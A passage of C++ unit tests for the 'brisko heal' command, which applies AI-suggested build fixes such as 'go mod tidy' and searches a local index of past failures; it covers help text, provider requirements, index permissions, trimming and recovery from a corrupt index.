  EXPECT_TRUE(contains(r.out, fixLine("build", "ai-cmd", "npm install lodash"))) << r.out;
  EXPECT_FALSE(contains(r.err, "apply fix failed")) << r.err;
  ASSERT_FALSE(bin.calls("npm").empty());
  EXPECT_EQ(bin.calls("npm")[0].args, (std::vector<std::string>{"install", "lodash"}));

  ASSERT_TRUE(fs::removeAll(repo.file(".tidied")));
  fixReply = "CMD: go mod tidy";
  r = brisko({"heal", "--max=2"});
  ASSERT_EQ(r.exitCode, 0) << r.out << r.err;
  EXPECT_TRUE(contains(r.out, fixLine("build", "ai-cmd", "go mod tidy"))) << r.out;
  EXPECT_FALSE(contains(r.err, "apply fix failed")) << r.err;
}

TEST_F(Heal, NeedsAProvider) {
  bin.add("go");
  RunResult r = runBrisko({.args = {"heal"}, .dir = repo.path(), .path = bin.pathWith(true), .home = home.path()});
  EXPECT_EQ(r.exitCode, 1);
  EXPECT_TRUE(contains(stripAnsi(r.out), "AI features require one of:")) << r.out;
  EXPECT_TRUE(bin.calls("go").empty());
}

TEST_F(Heal, Help) {
  for (const char* word : {"-h", "HELP", "--help"}) {
    RunResult r = runBrisko({.args = {"heal", "--max=2", word}, .dir = repo.path()});
    EXPECT_EQ(r.exitCode, 0);
    EXPECT_EQ(stripAnsi(r.out),
              "brisko heal — Self-healing loop: runs checks, applies AI fixes, repeats until passing (max 5 "
              "iterations).\n\n"
              "Usage:  brisko heal [--max=N] [--semantic]\n\n"
              "Flags:\n"
              "  --max=N                Maximum heal iterations (default 5, max 9)\n"
              "  --semantic             Use semantic vector search to find similar fixes\n\n"
              "Examples:\n"
              "  brisko heal\n"
              "  brisko heal --max=3\n"
              "  brisko heal --semantic\n\n");
  }
}

// --- semantic mode and the index of past runs ---

TEST_F(Heal, SemanticWithoutInputOrHistory) {
  const std::string hint =
      "brisko heal --semantic: no error on stdin.\nPipe a failure: `brisko run 2>&1 | brisko heal --semantic`.\n";
  for (const auto& input : std::vector<std::optional<std::string>>{std::nullopt, "", "\n  \n"}) {
    RunResult r = runBrisko({.args = {"heal", "--semantic"}, .dir = repo.path(), .stdinData = input});
    EXPECT_EQ(r.exitCode, 0);
    EXPECT_EQ(r.out, hint);
  }

  // No provider is needed and nothing is sent anywhere.
  RunResult r = runBrisko({.args = {"heal", "--semantic"}, .dir = repo.path(), .stdinData = kGoMissing,
                           .home = home.path()});
  EXPECT_EQ(r.exitCode, 0) << r.out;
  EXPECT_EQ(r.out, "Curated match: [go-missing-dep] -> go mod tidy\n" + kNoHistory);

  // An index folder that is a file: the curated match and no history.
  const std::string file = home.write("not-a-folder", "x");
  r = runBrisko({.args = {"heal", "--semantic"}, .dir = repo.path(), .env = {{"BRISKO_VECTOR_DIR", file}},
                 .stdinData = "segfault"});
  EXPECT_EQ(r.exitCode, 0);
  EXPECT_EQ(r.out, "No curated pattern matched.\n" + kNoHistory);

  // A 5 MB failure is read whole and answered.
  std::string big(5 << 20, 'x');
  big += "\nnpm ERR! Cannot find module 'left-pad'\n";
  r = runBrisko({.args = {"heal", "--semantic"}, .dir = repo.path(), .stdinData = big, .home = home.path()});
  EXPECT_EQ(r.exitCode, 0);
  EXPECT_EQ(r.out, "Curated match: [node-missing-dep] -> npm install\n" + kNoHistory);
}

TEST_F(Heal, RunFillsTheIndexThatSemanticSearches) {
  bin.add("go", {.script = goScript(kGoMissing + " \xff\xfe", false)});
  const std::string dir = home.file(".brisko/vector");

  RunResult run = brisko({"run"}, {{"BRISKO_VECTOR_INDEX", "true"}});
  EXPECT_EQ(run.exitCode, 1);
  EXPECT_FALSE(fs::exists(dir));  // only exactly "1" switches indexing on

  run = brisko({"run"}, {{"BRISKO_VECTOR_INDEX", "1"}});
  EXPECT_EQ(run.exitCode, 1);
  EXPECT_EQ(modeOf(dir), 0700u);
  EXPECT_EQ(modeOf(dir + "/index.json"), 0600u);
  auto docs = json::parse(readFile(dir + "/index.json"));
  ASSERT_TRUE(docs && docs->is_array());
  ASSERT_EQ(docs->size(), 2u);
  const std::string output = kGoMissing + " \ufffd\ufffd\n";
  for (size_t i = 0; i < 2; ++i) {
    const auto& rec = (*docs)[i]["record"];
    const std::string check = repo.path() + (i == 0 ? "/build" : "/test");
    EXPECT_EQ(rec["stage"], check);
    EXPECT_EQ(rec["command"], check);
    EXPECT_EQ(rec["status"], "failed");
    EXPECT_EQ(rec["exit_code"], 1);
    EXPECT_EQ(rec["stderr"], output);
    EXPECT_EQ(rec["root_cause"], "go-missing-dep");
    EXPECT_EQ(rec["applied_fix"], "go mod tidy");
    EXPECT_TRUE(rec["timestamp"].get<std::string>().ends_with("Z"));
    const auto want = heal::hashEmbed(output + " " + check + " " + check + " go-missing-dep go mod tidy failed");
    ASSERT_EQ((*docs)[i]["vec"].size(), heal::kVectorDims);
    for (size_t j = 0; j < heal::kVectorDims; ++j) EXPECT_EQ((*docs)[i]["vec"][j].get<float>(), want[j]) << j;
  }

  RunResult r = brisko({"heal", "--semantic"}, {}, kGoMissing);
  ASSERT_EQ(r.exitCode, 0) << r.out;
  const std::string today = gotext::formatRFC3339(std::chrono::system_clock::now(), true).substr(0, 10);
  const std::string summary = kGoMissing.substr(0, 60) + "... -> fixed by go mod tidy [failed]\n";
  EXPECT_TRUE(r.out.starts_with("Curated match: [go-missing-dep] -> go mod tidy\n\n2 similar failures in your history:\n"
                                "  1. [" + today + ", similarity="))
      << r.out;
  EXPECT_TRUE(contains(r.out, "] " + summary + "  2. [" + today)) << r.out;
  EXPECT_TRUE(r.out.ends_with(summary + "\nAll queries ran locally. No data left this machine.\n")) << r.out;
  EXPECT_EQ(provider.requestCount(), 0u);
}

TEST_F(Heal, IndexKeepsTheNewestRecords) {
  bin.add("go", {.script = goScript(kGoMissing, false)});
  const std::string dir = home.file(".brisko/vector");
  ASSERT_TRUE(fs::mkdirAll(dir));
  std::string old = "[";
  for (int i = 0; i < 60000; ++i) old += fmt::format("{}{{\"record\":{{\"stderr\":\"old {}\"}},\"vec\":null}}", i ? "," : "", i);
  writeFile(dir, "index.json", old + "]");

  RunResult run = brisko({"run"}, {{"BRISKO_VECTOR_INDEX", "1"}});
  EXPECT_EQ(run.exitCode, 1);
  auto docs = heal::decodeDocs(readFile(dir + "/index.json"));
  ASSERT_TRUE(docs);
  ASSERT_EQ(docs->size(), 5000u);
  EXPECT_EQ((*docs)[0].Record.Stderr, "old 55002");
  EXPECT_EQ((*docs)[4997].Record.Stderr, "old 59999");
  EXPECT_EQ((*docs)[4998].Record.Stage, repo.path() + "/build");
  EXPECT_EQ((*docs)[4999].Record.Stage, repo.path() + "/test");

  // The limit is a setting; the trimmed index still answers with the nearest failure.
  run = brisko({"run"}, {{"BRISKO_VECTOR_INDEX", "1"}, {"BRISKO_VECTOR_MAX_RECORDS", "3"}});
  docs = heal::decodeDocs(readFile(dir + "/index.json"));
  ASSERT_TRUE(docs);
  ASSERT_EQ(docs->size(), 3u);
  EXPECT_EQ((*docs)[0].Record.Stage, repo.path() + "/test");
  RunResult r = brisko({"heal", "--semantic"}, {}, kGoMissing);
  ASSERT_EQ(r.exitCode, 0) << r.out;
  EXPECT_TRUE(contains(r.out, "\n3 similar failures in your history:\n  1. [")) << r.out;
  EXPECT_TRUE(contains(r.out, "] " + kGoMissing.substr(0, 60) + "... -> fixed by go mod tidy [failed]\n")) << r.out;
}

// Runs add their records to a full index without writing it again, and the history of
// runs holds each run once.
TEST_F(Heal, RunsAddToTheIndexWithoutRewritingIt) {
  bin.add("go", {.script = goScript(kGoMissing, false)});
  const std::string dir = home.file(".brisko/vector");
  std::vector<heal::RunRecord> earlier(200);
  for (size_t i = 0; i < earlier.size(); ++i) earlier[i].Stderr = fmt::format("earlier failure {}", i);
  ASSERT_TRUE(heal::Open(dir, false)->IndexAll(nullptr, earlier));
  const std::string before = readFile(dir + "/index.json");

  for (int i = 0; i < 2; ++i) EXPECT_EQ(brisko({"run"}, {{"BRISKO_VECTOR_INDEX", "1"}}).exitCode, 1);
  EXPECT_EQ(readFile(dir + "/index.json"), before);
  auto store = heal::Open(dir);
  ASSERT_TRUE(store);
  const auto& docs = store->docs();
  ASSERT_EQ(docs.size(), 204u);
  EXPECT_EQ(docs[199].Record.Stderr, "earlier failure 199");
  for (size_t i = 200; i < 204; ++i) {
    EXPECT_EQ(docs[i].Record.Stage, repo.path() + (i % 2 == 0 ? "/build" : "/test"));
    EXPECT_EQ(docs[i].Record.RootCause, "go-missing-dep");
  }

  auto runs = json::parse(readFile(home.file(".brisko/runs.json")));
  ASSERT_TRUE(runs && runs->is_array());
  EXPECT_EQ(runs->size(), 2u);
}

TEST_F(Heal, DamagedIndexIsKeptAside) {
  bin.add("go", {.script = goScript(kGoMissing, false)});
  const std::string dir = home.file(".brisko/vector");
  ASSERT_TRUE(fs::mkdirAll(dir));
  writeFile(dir, "index.json", "[{\"record\": 42}]");

  RunResult r = brisko({"heal", "--semantic"}, {}, "some failure");
  EXPECT_EQ(r.exitCode, 0);
  EXPECT_EQ(r.out, "No curated pattern matched.\n" + kNoHistory);
  EXPECT_EQ(readFile(dir + "/index.json"), "[{\"record\": 42}]");

  r = brisko({"run"}, {{"BRISKO_VECTOR_INDEX", "1"}});
  EXPECT_TRUE(contains(r.err, "warning: " + dir + "/index.json could not be read; moved it to " + dir +
                                  "/index.json.corrupt-"))
      << r.err;
  EXPECT_EQ(heal::decodeDocs(readFile(dir + "/index.json"))->size(), 2u);
  size_t kept = 0;
  for (const auto& e : std::filesystem::directory_iterator(dir)) {
    if (e.path().filename().string().starts_with("index.json.corrupt-")) {
      ++kept;
      EXPECT_EQ(readFile(e.path()), "[{\"record\": 42}]");
    }
  }
  EXPECT_EQ(kept, 1u);
}

}  // namespace
}  // namespace brisko::testkit
